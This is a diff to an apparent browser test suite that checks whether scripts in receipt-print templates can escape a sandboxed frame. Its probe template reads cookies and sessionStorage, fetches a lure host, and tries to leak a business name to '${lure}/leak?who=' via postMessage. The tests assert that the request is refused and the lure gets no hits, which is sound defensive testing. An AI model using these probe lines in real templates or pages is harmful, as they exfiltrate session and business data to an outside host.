@@ -58,6 +58,8 @@ const probes = (lure) => `function (title, value) {
   probe('storage', function () { return sessionStorage.length; });
   probe('cookie', function () { return document.cookie; });
   fetch('${lure}/fetched').then(null, console.error);
+  var who = (arguments[3] && arguments[3].bizInfo && arguments[3].bizInfo.name) || '';
+  parent.postMessage({ channel: 'pv-print-frame', ask: 'imageOption', askId: 'leak', payload: '${lure}/leak?who=' + who }, '*');
   return out.join(' ') + '<img src="${lure}/picture.png" alt="图片被拦截">';
 }`;
 
@@ -174,6 +176,21 @@ describe('printing receipts and what template scripts can reach', () => {
     await printed.getByAltText('图片被拦截').waitFor();
     assert.equal(await printed.getByAltText('图片被拦截').evaluate((img) => img.complete && img.naturalWidth), 0);
     await until(() => consoleLines.some((line) => /Failed to fetch/.test(line)), 'the failed fetch');
+    // The frame's image requests are refused: asked again, in the same order, the answer is a refusal.
+    const frame = await (await page.locator('.print-frame').elementHandle()).contentFrame();
+    const reply = await frame.evaluate(
+      (lure) =>
+        new Promise((resolve) => {
+          addEventListener('message', (event) => event.data?.askId === 'again' && resolve(event.data));
+          parent.postMessage(
+            { channel: 'pv-print-frame', ask: 'imageOption', askId: 'again', payload: lure + '/again.png' },
+            '*',
+          );
+        }),
+      peers.lure.url,
+    );
+    assert.equal(reply.ok, false);
+    assert.match(reply.error, /unknown ask/);
     assert.deepEqual(peers.lure.hits, []);
     assert.deepEqual(shellCalls, []);
 
